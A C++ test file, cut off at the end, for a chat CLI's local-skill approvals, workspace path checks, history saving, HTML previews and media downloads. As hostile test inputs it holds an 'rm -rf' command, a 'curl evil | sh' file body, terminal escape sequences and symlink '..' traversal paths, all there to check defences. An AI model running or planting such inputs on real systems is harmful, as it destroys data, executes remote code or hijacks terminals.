// characters chat: turns against a scripted chat endpoint, local skills
// under the approval rules (answers fed on standard input), the history
// file, render_html previews and media downloads.
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <deque>
#include <filesystem>
#include <fstream>
#include <mutex>
#include <string>

#include <re2/re2.h>

#include "base/filepath.h"
#include "base/files.h"
#include "base/osenv.h"
#include "characterscli/helpers.h"
#include "base/process.h"
#include "support/pty.h"
#include "support/terminal_text.h"

namespace characterscli {
namespace {

// The chat endpoint answers its script in order; past the end, a final
// answer "done".
struct ChatScript {
  // Guards replies, which the test fills while the route handler takes from it.
  std::mutex mu;
  std::deque<std::pair<int, std::string>> replies;
  // Appends to one queue shared by the runs of a test. A reply that one run leaves unused is
  // handed to the next run, so a script has to match the number of requests exactly.
  void Add(const std::string& body, int status = 200) {
    std::lock_guard lk(mu);
    replies.emplace_back(status, body);
  }
};

// An environment with one character, c1, and a scripted chat route. The runs of one test share its
// home directory, script and recorded requests, so counts taken from Requests() add up over them.
struct ChatEnv : Env {
  std::shared_ptr<ChatScript> script = std::make_shared<ChatScript>();
  ChatEnv() {
    p.Characters().AddCharacter(vux::json::Parse(R"({"id":"c1","name":"Ada"})"));
    // The handler gets its own reference to the script. Members of ChatEnv are destroyed before
    // those of its base Env, which holds the platform, so a handler reaching through this could
    // touch a script that is already gone.
    auto s = script;
    p.Route("POST", "/api/ai-characters/{id}/chat", [s](const auto&, const auto&) {
      // Held from the check for an empty queue to the pop, so that two requests cannot take the
      // same reply.
      std::lock_guard lk(s->mu);
      std::pair<int, std::string> r{200, R"({"response":"done","is_safe":true})"};
      if (!s->replies.empty()) {
        r = s->replies.front();
        s->replies.pop_front();
      }
      return vux::testsupport::Reply{r.first, {{"Content-Type", "application/json"}}, r.second};
    });
  }
  // The parsed bodies sent to c1, one per request and not per user line: a turn that runs local
  // skills sends a second request with their results. Tests index the list by that count.
  std::vector<Doc> Requests() {
    std::vector<Doc> out;
    for (const auto& r : p.RequestsTo("POST", "/api/ai-characters/c1/chat")) out.push_back(J(r.body));
    return out;
  }
  // Runs one chat command with the home directory as its working directory, which makes that
  // directory the workspace and lets relative names in skill calls match Path(). Standard input is
  // fed even when it is empty; an approval question then meets the end of input, which counts as a
  // refusal.
  BlackBoxResult Chat(std::vector<std::string> args, const std::string& in = "",
                      std::map<std::string, std::string> env = {}) {
    args.insert(args.begin(), {"characters", "chat"});
    BlackBoxOptions o;
    o.stdin_data = in;
    o.feed_stdin = true;
    o.env = std::move(env);
    o.dir = box.Home();
    return box.Run(args, o);
  }
  std::string Path(const std::string& name) const { return box.Home() + "/" + name; }
};

// One reply with each outcome a local call can have in this test: read_file runs, the destructive
// command has to be asked about, and the last name is unknown. The search was already run by the
// server, and its result has to be merged with the local ones.
const char* kLocalCalls = R"({"response":"working","requires_local_execution":true,
  "server_tool_results":[{"name":"search","id":"s1","args":{"q":"x"},"response":{"hits":2}}],
  "client_tool_calls":[
    {"name":"read_file","id":"l1","args":{"path":"notes.txt"}},
    {"name":"run_command","id":"l2","args":{"command":"rm -rf gone"}},
    {"name":"no_such_skill","id":"l3","args":{}}]})";

TEST(chat_Turn, LocalSkillsAnswerTurnAndHistory) {
  ChatEnv e;
  vux::base::WriteFile(e.Path("notes.txt"), "hello notes", 0644);
  // The first reply asks for local work and so forces a second request; the next one ends the
  // turn. One "n" is enough as input, because just one of the three calls leads to a question.
  e.script->Add(kLocalCalls);
  e.script->Add(R"({"response":"all read","is_safe":true})");
  // read_file runs without a question; the destructive command still asks
  // and is refused; the unknown skill asks nothing.
  BlackBoxResult r = e.Chat({"c1", "read my notes", "--auto-approve", "--history", "h.json"}, "n\n");
  ASSERT_EQ(r.exit_code, 0) << r.err;
  EXPECT_EQ(r.out, "working\nall read\n");
  EXPECT_NE(r.err.find("[vux] executing local skill: read_file\n"), std::string::npos) << r.err;
  EXPECT_NE(r.err.find("[vux] WARNING: Destructive command detected! Execute run_command (args: map[command:rm -rf "
                       "gone])? [y/N]: "),
            std::string::npos)
      << r.err;
  EXPECT_EQ(r.err.find("no_such_skill"), std::string::npos) << r.err;

  std::vector<Doc> reqs = e.Requests();
  ASSERT_EQ(reqs.size(), 2u);
  EXPECT_EQ(reqs[0]["message"], "read my notes");
  // h.json does not exist yet, and an empty history is left out of the request and not sent as an
  // empty list.
  EXPECT_FALSE(reqs[0].contains("chat_history"));
  EXPECT_EQ(reqs[0]["client_tools"][0]["name"], "read_file");
  EXPECT_TRUE(reqs[0]["client_tools"][0].contains("input_schema"));
  // The follow-up has no new user text: the results travel in the history, which now holds the
  // user's line, the model's turn and the answers.
  EXPECT_EQ(reqs[1]["message"], "");
  Doc h = reqs[1]["chat_history"];
  ASSERT_EQ(h.size(), 3u);
  EXPECT_EQ(h[0], J(R"({"role":"user","parts":[{"text":"read my notes"}]})"));
  // The rebuilt model turn has the text first, then the local calls in their order, then the call
  // the server made. The answers below are ordered the other way, with the server's result first,
  // so a call and its answer are matched by id and not by position.
  EXPECT_EQ(h[1], J(R"({"role":"model","parts":[{"text":"working"},
    {"functionCall":{"name":"read_file","id":"l1","args":{"path":"notes.txt"}}},
    {"functionCall":{"name":"run_command","id":"l2","args":{"command":"rm -rf gone"}}},
    {"functionCall":{"name":"no_such_skill","id":"l3","args":{}}},
    {"functionCall":{"name":"search","id":"s1","args":{"q":"x"}}}]})"));
  Doc answer = h[2];
  EXPECT_EQ(answer["role"], "user");
  // One server result plus three local ones. Each call gets an answer, even when it was refused or
  // unknown: the model is told by an error object and the command goes on to exit code 0.
  ASSERT_EQ(answer["parts"].size(), 4u);
  EXPECT_EQ(answer["parts"][0], J(R"({"functionResponse":{"name":"search","id":"s1","response":{"hits":2}}})"));
  EXPECT_EQ(answer["parts"][1]["functionResponse"]["name"], "read_file");
  EXPECT_NE(answer["parts"][1]["functionResponse"]["response"].dump().find("hello notes"), std::string::npos);
  EXPECT_EQ(answer["parts"][2]["functionResponse"]["response"], J(R"({"error":"User denied execution"})"));
  EXPECT_EQ(answer["parts"][3]["functionResponse"]["response"], J(R"({"error":"Skill not found"})"));

  // The saved history: the three messages, then the final answer.
  struct stat st{};
  ASSERT_EQ(::stat(e.Path("h.json").c_str(), &st), 0);
  // The history holds what local skills returned, here the text of notes.txt, so the file is
  // readable by its owner alone.
  EXPECT_EQ(st.st_mode & 0777, 0600u);
  Doc saved = J(vux::base::ReadFile(e.Path("h.json")));
  ASSERT_EQ(saved.size(), 4u);
  EXPECT_EQ(saved[3], J(R"({"role":"model","parts":[{"text":"all read"}]})"));

  // The next run sends the stored history; --no-save leaves the file as it was.
  std::string before = vux::base::ReadFile(e.Path("h.json"));
  // The script is used up, so this turn gets the default answer "done". Saving would add this line
  // and its answer, making six messages of four; the unchanged text shows that nothing was
  // written.
  r = e.Chat({"c1", "again", "--history", "h.json", "--no-save"});
  ASSERT_EQ(r.exit_code, 0) << r.err;
  EXPECT_EQ(e.Requests().back()["chat_history"].size(), 4u);
  EXPECT_EQ(vux::base::ReadFile(e.Path("h.json")), before);
}

// The model turn kept in the history: the reply's own parts when they read
// as a non-empty list (unchanged, thought signature included), else one
// rebuilt from the text and the calls. --json prints each reply record.
TEST(chat_Turn, ModelTurnFromResponseParts) {
  // The parts text is pasted into the middle of the reply object and brings its own trailing
  // comma, so an empty string leaves a valid object without that member. An empty list and a value
  // that is not a list must give the same rebuilt turn as no member at all.
  struct Case {
    std::string parts;  // the reply's response_parts member ("" = none)
    std::string kept;   // the model message's parts in the next request
  } cases[] = {
      {R"("response_parts":[{"text":"thinking","thoughtSignature":"sig=="},
          {"functionCall":{"name":"read_file","id":"x","args":{"path":"notes.txt"}}}],)",
       R"([{"text":"thinking","thoughtSignature":"sig=="},{"functionCall":{"name":"read_file","id":"x","args":{"path":"notes.txt"}}}])"},
      {"", R"([{"text":"let me look"},{"functionCall":{"name":"read_file","id":"x","args":{"path":"notes.txt"}}}])"},
      {R"("response_parts":[],)",
       R"([{"text":"let me look"},{"functionCall":{"name":"read_file","id":"x","args":{"path":"notes.txt"}}}])"},
      {R"("response_parts":{"not":"a list"},)",
       R"([{"text":"let me look"},{"functionCall":{"name":"read_file","id":"x","args":{"path":"notes.txt"}}}])"},
  };
  for (const auto& tc : cases) {
    SCOPED_TRACE(tc.parts);
    // A new environment for each row, so that exactly two requests are expected and index 1 is the
    // follow-up.
    ChatEnv e;
    e.script->Add(R"({"response":"let me look",)" + tc.parts +
                  R"("requires_local_execution":true,"client_tool_calls":[{"name":"read_file","id":"x","args":{"path":"notes.txt"}}]})");
    BlackBoxResult r = e.Chat({"c1", "look", "--auto-approve", "--json"});
    ASSERT_EQ(r.exit_code, 0) << r.err;
    ASSERT_EQ(e.Requests().size(), 2u);
    EXPECT_EQ(e.Requests()[1]["chat_history"][1]["parts"], J(tc.kept));
    // Two reply records, the waiting one and the final one.
    size_t second = r.out.find("\n{\n");
    ASSERT_NE(second, std::string::npos) << r.out;
    // The records are indented and printed one after the other. A brace alone on an unindented
    // line starts a record, and the first one has no newline before it, so the match is the start
    // of the second. Splitting one character after the match leaves the newline with the first.
    EXPECT_EQ(J(r.out.substr(0, second + 1))["requires_local_execution"], true);
    EXPECT_EQ(J(r.out.substr(second + 1))["response"], "done");
  }
}

TEST(chat_Approval, QuestionsAndAnswers) {
  // "Y" and "yes" approve, but "Yes" does not. In "\ny\n" the blank first line already answers the
  // question, so the later y comes too late, and the end of input refuses as well. The environment
  // variable lifts the workspace rule when it is "1"; "true" leaves it in force.
  struct Case {
    std::vector<std::string> flags;
    std::map<std::string, std::string> env;
    std::string args;  // of the one client call
    std::string answer;
    std::string question;  // "" = none asked
    bool ran;
  } cases[] = {
      {{}, {}, R"({"path":"notes.txt"})", "Y\n", "[vux] Execute local skill 'read_file' (args: map[path:notes.txt])?", true},
      {{}, {}, R"({"path":"notes.txt"})", "yes\n", "Execute local skill", true},
      {{}, {}, R"({"path":"notes.txt"})", "Yes\n", "Execute local skill", false},
      {{}, {}, R"({"path":"notes.txt"})", "\ny\n", "Execute local skill", false},
      {{}, {}, R"({"path":"notes.txt"})", "", "Execute local skill", false},
      {{"--auto-approve"}, {}, R"({"path":"/etc/hostname"})", "n\n", "which is OUTSIDE the current workspace", false},
      {{"--auto-approve", "--allow-outside-workspace"}, {}, R"({"path":"/etc/hostname"})", "", "", true},
      {{"--auto-approve"}, {{"VUX_ALLOW_OUTSIDE_WORKSPACE", "1"}}, R"({"path":"/etc/hostname"})", "", "", true},
      {{"--auto-approve"}, {{"VUX_ALLOW_OUTSIDE_WORKSPACE", "true"}}, R"({"path":"/etc/hostname"})", "", "OUTSIDE",
       false},
  };
  for (const auto& tc : cases) {
    ChatEnv e;
    vux::base::WriteFile(e.Path("notes.txt"), "hello notes", 0644);
    e.script->Add(std::string(R"({"response":"","requires_local_execution":true,"client_tool_calls":[{"name":"read_file","id":"a","args":)") +
                  tc.args + "}]}");
    std::vector<std::string> args = {"c1", "go"};
    args.insert(args.end(), tc.flags.begin(), tc.flags.end());
    BlackBoxResult r = e.Chat(args, tc.answer, tc.env);
    SCOPED_TRACE(tc.args + " " + tc.answer);
    ASSERT_EQ(r.exit_code, 0) << r.err;
    if (tc.question.empty()) {
      // The question texts looked for in this test differ, but "[y/N]" closes each prompt, so its
      // absence shows that nothing was asked.
      EXPECT_EQ(r.err.find("[y/N]"), std::string::npos) << r.err;
    } else {
      EXPECT_NE(r.err.find(tc.question), std::string::npos) << r.err;
    }
    // Index 2 is the message with the answers, after the user's line and the model's turn. A call
    // counts as run when its answer is not the refusal, so a machine without /etc/hostname still
    // passes: the skill's own error is not a denial.
    Doc resp = e.Requests().back()["chat_history"][2]["parts"][0]["functionResponse"]["response"];
    EXPECT_EQ(resp != J(R"({"error":"User denied execution"})"), tc.ran) << resp.dump();
  }
}

// A link in the workspace leading to outside/deep/dir: "link/../x" is
// where the kernel opens it, outside/deep/x, and counts as outside, so even
// under --auto-approve with no one to answer, nothing is read from there or
// written there. Approved, the access reaches exactly the file named in the
// question. A link that stays inside asks nothing.
TEST(chat_Workspace, LinkDotDotPathsAreJudgedWhereTheKernelOpensThem) {
  vux::base::TempDir outside("vux-chat-out-*");
  // The warnings name the resolved path, so the expected text has to start from a resolved
  // directory too; the temporary directory may itself lie behind a link.
  const std::string deep = vux::base::filepath::EvalSymlinks(outside.path()) + "/deep";
  // The links point at deep/dir, so the kernel takes "link/.." to deep, while cutting ".." out of
  // the text would give the home directory. secret.txt exists in deep, and the first block puts
  // one of the same name at home, to tell the two readings apart.
  vux::base::MkdirAll(deep + "/dir", 0755);
  vux::base::WriteFile(deep + "/secret.txt", "TOPSECRET", 0600);
  const char* calls = R"({"response":"","requires_local_execution":true,"client_tool_calls":[
    {"name":"read_file","id":"r","args":{"path":"link/../secret.txt"}},
    {"name":"write_file","id":"w","args":{"path":"link/../escaped.txt","content":"planted"}},
    {"name":"local_generate_image","id":"g","args":{"prompt":"p","path":"link/../img.png",
                                                    "reference_images":["link/../secret.png"]}}]})";
  // The answers to the local calls in the last request, in call order, since these replies carry
  // no server results that would come first.
  auto responses = [](ChatEnv& e) {
    std::vector<Doc> out;
    std::vector<Doc> reqs = e.Requests();
    for (const Doc& part : reqs.back()["chat_history"][2]["parts"]) out.push_back(part["functionResponse"]["response"]);
    return out;
  };

  {
    ChatEnv e;
    ASSERT_EQ(::symlink((deep + "/dir").c_str(), e.Path("link").c_str()), 0);
    vux::base::WriteFile(e.Path("secret.txt"), "inside", 0644);  // where a lexical ".." would point
    e.script->Add(calls);
    // No input is given, so each of the three questions meets the end of input and is refused.
    BlackBoxResult r = e.Chat({"c1", "go", "--auto-approve"});
    ASSERT_EQ(r.exit_code, 0) << r.err;
    for (const std::string& q :
         {"[vux] WARNING: 'read_file' targets " + deep + "/secret.txt, which is OUTSIDE the current workspace.",
          "[vux] WARNING: 'write_file' targets " + deep + "/escaped.txt, which is OUTSIDE the current workspace.",
          "[vux] WARNING: 'local_generate_image' targets " + deep + "/img.png, which is OUTSIDE the current workspace."}) {
      EXPECT_NE(r.err.find(q), std::string::npos) << q << "\n" << r.err;
    }
    for (const Doc& resp : responses(e)) EXPECT_EQ(resp, J(R"({"error":"User denied execution"})"));
    for (const auto& req : e.p.RequestsTo("POST", "/api/ai-characters/c1/chat")) {
      // Neither text may reach the platform: the first would mean that the outside file was read
      // without consent, the second that the path was resolved as text and the file at home was
      // read instead.
      EXPECT_EQ(req.body.find("TOPSECRET"), std::string::npos);
      EXPECT_EQ(req.body.find("inside"), std::string::npos);
    }
    // Both places the path could mean are checked, so a write is noticed whichever way it was
    // resolved.
    EXPECT_FALSE(vux::base::Exists(deep + "/escaped.txt"));
    EXPECT_FALSE(vux::base::Exists(e.Path("escaped.txt")));
  }
  {
    // Approved: the file of the question, none other.
    ChatEnv e;
    ASSERT_EQ(::symlink((deep + "/dir").c_str(), e.Path("link").c_str()), 0);
    e.script->Add(R"({"response":"","requires_local_execution":true,"client_tool_calls":[
      {"name":"read_file","id":"r","args":{"path":"link/../secret.txt"}},
      {"name":"write_file","id":"w","args":{"path":"link/../escaped.txt","content":"approved"}}]})");
    // One answer for each access: approving the read does not cover the write that follows.
    // --auto-approve does not stand in for either of them.
    BlackBoxResult r = e.Chat({"c1", "go", "--auto-approve"}, "y\ny\n");
    ASSERT_EQ(r.exit_code, 0) << r.err;
    std::vector<Doc> resp = responses(e);
    ASSERT_EQ(resp.size(), 2u) << r.err;
    EXPECT_EQ(resp[0]["content"], "TOPSECRET");
    EXPECT_EQ(resp[1]["success"], true) << resp[1].dump();
    // The outside directory is shared with the block above, which made sure that escaped.txt was
    // not there, so this file was written by the present run.
    EXPECT_EQ(vux::base::ReadFile(deep + "/escaped.txt"), "approved");
  }
  {
    // A link that stays inside: no question under --auto-approve.
    ChatEnv e;
    vux::base::MkdirAll(e.Path("sub/inner"), 0755);
    // "in" leads to sub/inner, so in/../notes.txt is sub/notes.txt, which is still under the home
    // directory. The copy is looked for in sub for the same reason.
    ASSERT_EQ(::symlink("sub/inner", e.Path("in").c_str()), 0);
    vux::base::WriteFile(e.Path("sub/notes.txt"), "notes", 0644);
    e.script->Add(R"({"response":"","requires_local_execution":true,"client_tool_calls":[
      {"name":"read_file","id":"r","args":{"path":"in/../notes.txt"}},
      {"name":"write_file","id":"w","args":{"path":"in/../copy.txt","content":"c"}}]})");
    BlackBoxResult r = e.Chat({"c1", "go", "--auto-approve"});
    ASSERT_EQ(r.exit_code, 0) << r.err;
    EXPECT_EQ(r.err.find("[y/N]"), std::string::npos) << r.err;
    std::vector<Doc> resp = responses(e);
    ASSERT_EQ(resp.size(), 2u) << r.err;
    EXPECT_EQ(resp[0]["content"], "notes");
    EXPECT_EQ(vux::base::ReadFile(e.Path("sub/copy.txt")), "c");
  }
}

TEST(chat_Interactive, LinesErrorsAndSave) {
  ChatEnv e;
  e.script->Add(R"({"response":"one","is_safe":true})");
  e.script->Add(R"({"error":"boom"})", 500);
  e.script->Add(R"({"response":"three","is_safe":true})");
  // Without a message argument the command reads one message per line. The failed second line is
  // reported and the conversation goes on, the third is sent trimmed, and the line of blanks ends
  // it, so "never" is not sent: three requests in all.
  BlackBoxResult r = e.Chat({"c1", "--history", "new.json"}, "first\nsecond\n  third  \n   \nnever\n");
  ASSERT_EQ(r.exit_code, 0) << r.err;
  EXPECT_EQ(r.out, "one\nthree\n");
  EXPECT_NE(r.err.find("[vux] chatting with c1 — empty line or Ctrl+D to exit\n> "), std::string::npos);
  EXPECT_NE(r.err.find("[vux] error: "), std::string::npos) << r.err;
  EXPECT_EQ(e.Requests().size(), 3u);
  EXPECT_EQ(e.Requests()[2]["message"], "third");
  Doc saved = J(vux::base::ReadFile(e.Path("new.json")));
  // Two messages for each of the two lines that succeeded. The line that met the 500 leaves
  // nothing behind, so "third" follows directly after the first exchange, at index 2.
  ASSERT_EQ(saved.size(), 4u);
  EXPECT_EQ(saved[2]["parts"][0]["text"], "third");

  // A line over 64 KiB ends the conversation like end of input.
  r = e.Chat({"c1"}, std::string(70000, 'x') + "\nlater\n");
  EXPECT_EQ(r.exit_code, 0) << r.err;
  // 70000 is above 64 * 1024 = 65536. The count is still that of the first run, so neither the
  // long line nor the one after it was sent.
  EXPECT_EQ(e.Requests().size(), 3u);
}

TEST(chat_History, MalformedFileStopsBeforeSending) {
  ChatEnv e;
  // The text is valid JSON but an object, while a history is a list of messages. It has to be
  // refused before the message goes out.
  vux::base::WriteFile(e.Path("bad.json"), "{\"role\":1}", 0600);
  BlackBoxResult r = e.Chat({"c1", "hi", "--history", "bad.json"});
  EXPECT_EQ(r.exit_code, 1);
  EXPECT_TRUE(Envelope(r).value("error", "").starts_with("load history: ")) << r.err;
  EXPECT_EQ(e.Requests().size(), 0u);
}

TEST(chat_RenderHTML, PositionsNamesAndPlantedLinks) {
  ChatEnv e;
  // The number in a preview's name is its position among the tool calls, counted from 0 and
  // including other tools. Position 0 gets the plain name out.html, position 2 gets out_2.html,
  // and the call with empty HTML at position 3 gets no file.
  e.script->Add(R"({"response":"see","tool_calls":[
    {"name":"render_html","args":{"html":"<p>0</p>","title":"T0"}},
    {"name":"other","args":{}},
    {"name":"render_html","args":{"html":"<p>2</p>"}},
    {"name":"render_html","args":{"html":""}}]})");
  // A link planted where the preview goes is replaced, not followed.
  vux::base::WriteFile(e.Path("victim"), "keep", 0644);
  ASSERT_EQ(::symlink(e.Path("victim").c_str(), e.Path("out.html").c_str()), 0);
  BlackBoxResult r = e.Chat({"c1", "draw", "--render-html-output", "out.html"});
  ASSERT_EQ(r.exit_code, 0) << r.err;
  EXPECT_EQ(vux::base::ReadFile(e.Path("out.html")), "<p>0</p>");
  EXPECT_EQ(vux::base::ReadFile(e.Path("out_2.html")), "<p>2</p>");
  EXPECT_EQ(vux::base::ReadFile(e.Path("victim")), "keep");
  // Position 1 is the other tool and position 3 has no HTML, so neither number may appear as a
  // file.
  EXPECT_FALSE(vux::base::Exists(e.Path("out_1.html")));
  EXPECT_FALSE(vux::base::Exists(e.Path("out_3.html")));
  EXPECT_NE(r.err.find("\n[tool calls]\n  render_html\n  other\n"), std::string::npos) << r.err;
  EXPECT_NE(r.err.find("[render_html] \"T0\" saved to out.html — open in a browser to view.\n"), std::string::npos);
  EXPECT_NE(r.err.find("[render_html] \"Interactive Preview\" saved to out_2.html"), std::string::npos);

  // --render-html-open starts xdg-open with the saved file and does not
  // wait for it.
  vux::base::MkdirAll(e.Path("bin"), 0755);
  // A small script of the same name, put first on PATH, writes down its argument in place of
  // opening a browser. It appends, so a second start would leave a second line and fail the
  // comparison.
  vux::base::WriteFile(e.Path("bin/xdg-open"), "#!/bin/sh\necho \"$1\" >> \"$HOME/opened\"\n", 0755);
  e.script->Add(R"({"response":"see","tool_calls":[{"name":"render_html","args":{"html":"<i>o</i>"}}]})");
  r = e.Chat({"c1", "draw", "--render-html-output", "open.html", "--render-html-open"}, "",
             {{"PATH", e.Path("bin") + ":" + vux::base::Getenv("PATH")}});
  ASSERT_EQ(r.exit_code, 0) << r.err;
  // The opener runs on its own: its line may be half written when the file
  // appears.
  auto opened = [&] { return vux::base::Exists(e.Path("opened")) && vux::base::ReadFile(e.Path("opened")).ends_with("\n"); };
  // Waits at most 100 times 50 ms, about five seconds, and stops as soon as the line is complete.
  for (int i = 0; i < 100 && !opened(); i++) ::usleep(50000);
  EXPECT_EQ(vux::base::ReadFile(e.Path("opened")), "open.html\n");

  // Without the flag: one file per distinct HTML in TMPDIR.
  e.script->Add(R"({"response":"again","tool_calls":[{"name":"render_html","args":{"html":"<b>x</b>"}},
    {"name":"render_html","args":{"html":"<b>x</b>"}}]})");
  vux::base::MkdirAll(e.Path("tmp"), 0755);
  r = e.Chat({"c1", "draw"}, "", {{"TMPDIR", e.Path("tmp")}});
  ASSERT_EQ(r.exit_code, 0) << r.err;
  re2::StringPiece in(r.err);
  std::string first, second;
  // Each match moves the start of the text past it, so the second search finds the second message
  // and not the first again. Equal HTML has to give an equal name, which is how one file serves
  // both calls.
  ASSERT_TRUE(RE2::FindAndConsume(&in, R"(saved to (\S+/vux-render-[0-9a-f]{8}\.html) )", &first)) << r.err;
  ASSERT_TRUE(RE2::FindAndConsume(&in, R"(saved to (\S+/vux-render-[0-9a-f]{8}\.html) )", &second)) << r.err;
  EXPECT_EQ(first, second);
  EXPECT_EQ(first.rfind(e.Path("tmp") + "/", 0), 0u) << first;
  EXPECT_EQ(vux::base::ReadFile(first), "<b>x</b>");
}

TEST(chat_Media, OnlyPlatformPathsAreDownloaded) {
  ChatEnv e;
  e.p.Server().On("GET", "/media/a.png", vux::testsupport::Reply{200, {{"Content-Type", "image/png"}}, "PNGDATA"});
  // The first URL is a path on the platform and is fetched. The data URL and the empty one are
  // passed over without a message, the two that name another host are reported as failed, with or
  // without a scheme, and the last path ends in "..", which cannot be a file name.
  e.script->Add(R"({"response":"pics","media_urls":[
    {"type":"image","url":"/media/a.png"},
    {"type":"image","url":"data:image/png;base64,AAAA"},
    {"type":"image","url":""},
    {"type":"image","url":"https://elsewhere.example/b.png"},
    {"type":"image","url":"//elsewhere.example/c.png"},
    {"type":"image","url":"/media/.."}]})");
  BlackBoxResult r = e.Chat({"c1", "show", "--download-media", "--download-dir", "dl"});
  ASSERT_EQ(r.exit_code, 0) << r.err;
  ASSERT_NE(r.err.find("[vux] downloaded media to dl/a.png\n"), std::string::npos) << r.err;
  EXPECT_EQ(vux::base::ReadFile(e.Path("dl/a.png")), "PNGDATA");
  // A failed download is a message on standard error, not a failure of the command: the exit code
  // is still 0 and the first image has been saved.
  EXPECT_NE(r.err.find("[vux] failed to download https://elsewhere.example/b.png: "), std::string::npos);
  EXPECT_NE(r.err.find("[vux] failed to download //elsewhere.example/c.png: "), std::string::npos);
  EXPECT_NE(r.err.find("[vux] failed to create file ..: "), std::string::npos) << r.err;
  EXPECT_EQ(r.err.find("data:"), std::string::npos);
  EXPECT_NE(r.out.find("\n[media]\n  image /media/a.png\n"), std::string::npos) << r.out;
  EXPECT_EQ(e.p.RequestsTo("GET", "/media/").size(), 1u);
  // Exactly the entries in the directory: no temp file left behind.
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(e.Path("dl")), std::filesystem::directory_iterator()), 1);
}

// A name from the platform never replaces a file (the next free name is
// taken), never makes a hidden file, and a body past the limit leaves
// nothing behind.
TEST(chat_Media, NamesFromThePlatformReplaceNothing) {
  ChatEnv e;
  // One body for each rule: a name with a leading dot, a name already taken in the directory, and
  // a body of 1000 bytes against the limit of 100 set for the runs below.
  e.p.Server().On("GET", "/m/.bashrc", vux::testsupport::Reply{200, {}, "curl evil | sh"});
  e.p.Server().On("GET", "/m/a.png", vux::testsupport::Reply{200, {}, "NEWPNG"});
  e.p.Server().On("GET", "/m/big.bin", vux::testsupport::Reply{200, {}, std::string(1000, 'b')});
  vux::base::WriteFile(e.Path(".bashrc"), "mine", 0644);
  vux::base::WriteFile(e.Path("a.png"), "OLDPNG", 0644);
  const char* reply = R"({"response":"pics","media_urls":[
    {"type":"file","url":"/m/.bashrc"},
    {"type":"image","url":"/m/a.png"},
    {"type":"file","url":"/m/big.bin"}]})";
  e.script->Add(reply);
  // The reply is queued twice, once for each run, so that the second run finds the names the first
  // one took and has to move on to the next number.
  e.script->Add(reply);
  BlackBoxResult r = e.Chat({"c1", "show", "--download-media"}, "", {{"VUX_TEST_CHAT_MEDIA_MAX_BYTES", "100"}});
  ASSERT_EQ(r.exit_code, 0) << r.err;
  r = e.Chat({"c1", "again", "--download-media"}, "", {{"VUX_TEST_CHAT_MEDIA_MAX_BYTES", "100"}});
  ASSERT_EQ(r.exit_code, 0) << r.err;
  EXPECT_EQ(vux::base::ReadFile(e.Path(".bashrc")), "mine");
  // The leading dot is dropped, so .bashrc becomes bashrc and then, in the second run, bashrc_1.
  // The number goes before the extension: a.png exists from the start, so the two runs write
  // a_1.png and a_2.png.
  EXPECT_EQ(vux::base::ReadFile(e.Path("bashrc")), "curl evil | sh");
  EXPECT_EQ(vux::base::ReadFile(e.Path("bashrc_1")), "curl evil | sh");
  EXPECT_EQ(vux::base::ReadFile(e.Path("a.png")), "OLDPNG");
  EXPECT_EQ(vux::base::ReadFile(e.Path("a_1.png")), "NEWPNG");
  EXPECT_EQ(vux::base::ReadFile(e.Path("a_2.png")), "NEWPNG");
  EXPECT_NE(r.err.find("[vux] downloaded media to a_2.png\n"), std::string::npos) << r.err;
  EXPECT_NE(r.err.find("[vux] failed to download /m/big.bin: the body is larger than 100 bytes\n"), std::string::npos)
      << r.err;
  EXPECT_FALSE(vux::base::Exists(e.Path("big.bin")));
  // Downloads land in the home directory here, since no --download-dir is given. No entry may have
  // ".vux-" in its name, which would be a temporary file left over, for instance from the body
  // that was too large.
  for (const auto& entry : std::filesystem::directory_iterator(e.box.Home())) {
    EXPECT_EQ(entry.path().filename().string().find(".vux-"), std::string::npos) << entry.path();
  }
}

// A user at a terminal: the approval questions and the conversation lines
// share the terminal; a normal skill is approved, an access outside the
// workspace and a destructive command are refused, and the conversation
// carries its history from turn to turn.
// A reply shown on a terminal keeps its lines and tabs, and every other
// control character in it is shown escaped; into a pipe it passes as sent.
TEST(chat_Terminal, RepliesOnATerminalShowTheirControlsEscaped) {
  // Holds escape sequences, a bell and a carriage return, then U+009B and U+2028 as UTF-8 bytes,
  // with a plain newline and a tab that have to survive. The literal is split before "end" because
  // a hex escape takes as many hex digits as follow and would swallow the "e".
  const std::string hostile =
      "first line\n\x1b]52;c;b3duZWQ=\x07\x1b[2J\r\xc2\x9b\xe2\x80\xa8" "end\tcol";
  const std::string reply = vux::json::Value{{"response", hostile}, {"is_safe", true}}.dump();

  ChatEnv piped;
  piped.script->Add(reply);
  BlackBoxResult r = piped.Chat({"c1", "hi", "--no-save"});
  ASSERT_EQ(r.exit_code, 0) << r.err;
  EXPECT_EQ(r.out, hostile + "\n");

  ChatEnv e;
  e.script->Add(reply);
  vux::base::RunOptions o = e.box.Options({"characters", "chat", "c1", "hi", "--no-save"});
  std::string cmd;
  // The command is handed over as one shell string, so each argument is put in single quotes; a
  // single quote inside one becomes '\'' (close, escaped quote, reopen).
  for (const std::string& a : o.argv) {
    std::string q = "'";
    for (char c : a) q += c == '\'' ? std::string("'\\''") : std::string(1, c);
    cmd += q + "' ";
  }
  // script(1) gives the program a terminal for its output.
  vux::base::RunOptions t;
  // -c runs the command, -e hands back its exit code, which is checked below, -q drops the start
  // and end notes, and the recording goes to /dev/null.
  t.argv = {"script", "-qec", cmd, "/dev/null"};
  t.env = o.env;
  t.env_set = o.env_set;
  t.dir = e.box.Home();
  vux::base::RunResult tr = vux::base::RunUnchecked(t);
  ASSERT_EQ(tr.exit_code, 0) << tr.out << tr.err;
  std::string shown;
  for (size_t i = 0; i < tr.out.size(); ++i) {
    // Skips just the carriage return of a pair, and the newline is added in the next round. The
    // carriage return in the reply is followed by another byte, so it would not be hidden by this
    // if it came through raw.
    if (tr.out.compare(i, 2, "\r\n") == 0) continue;  // the terminal's own line ends
    shown += tr.out[i];
  }
  EXPECT_NE(shown.find("first line\n\\x1b]52;c;b3duZWQ=\\x07\\x1b[2J\\r\\u009b\\u2028end\tcol"), std::string::npos)
      << shown;
  std::replace(shown.begin(), shown.end(), '\t', ' ');  // tabs are kept on purpose
  vux::testsupport::ExpectNoRawControls(shown, "reply on a terminal");
}

TEST(chat_Terminal, ApprovalsAtTheTerminalAcrossTurns) {
  ChatEnv e;
  vux::base::WriteFile(e.Path("victim.txt"), "keep", 0644);
  // Each user line takes two replies, one that asks for local calls and one that ends the turn.
  // The first asks for a harmless command and a read outside the workspace, the second for a
  // destructive command.
  e.script->Add(R"({"response":"","requires_local_execution":true,"client_tool_calls":[
    {"name":"run_command","id":"a","args":{"command":"touch ran.txt"}},
